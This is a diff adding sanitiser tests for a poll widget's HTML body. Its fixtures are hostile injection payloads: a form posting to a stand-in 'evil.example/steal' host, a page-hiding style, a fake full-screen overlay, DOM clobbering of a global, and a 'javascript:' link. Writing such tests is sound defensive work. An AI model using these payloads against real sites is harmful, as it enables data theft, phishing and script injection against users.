@@ -146,3 +146,22 @@ describe('PollContentWidget', () => {
     expect(await cache.getPollAns(8)).toBe(5);
   });
 });
+
+describe('PollContentWidget body', () => {
+  it.each([
+    ['a form that would post elsewhere', '<form action="https://evil.example/steal"><input name="q"></form>'],
+    ['a style element', '<style>body{display:none}</style>'],
+    ['a fixed cover', '<div style="position:fixed;inset:0;background:red">fake screen</div>'],
+    ['a form clobbering a global', '<form id="__lumoDevice"></form><img name="__lumoDevice">'],
+    ['a script address', '<a href="javascript:window.__pwned=1">tap</a>'],
+  ])('draws %s through the app allow-list', async (_name, html) => {
+    mount({ 'polls/8': { ...poll([1, 1]), bodyContent: `<p>Intro</p>${html}` } });
+    await screen.findByText('Intro');
+    const body = document.querySelector('[data-block="poll"] [data-html-view]');
+    expect(body).not.toBeNull();
+    expect(body!.querySelector('form, input, style, [style], [id], [name], [class=""]')).toBeNull();
+    expect(body!.querySelector('a[href^="javascript"]')).toBeNull();
+    expect((window as { __lumoDevice?: unknown }).__lumoDevice).toBeUndefined();
+    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
+  });
+});
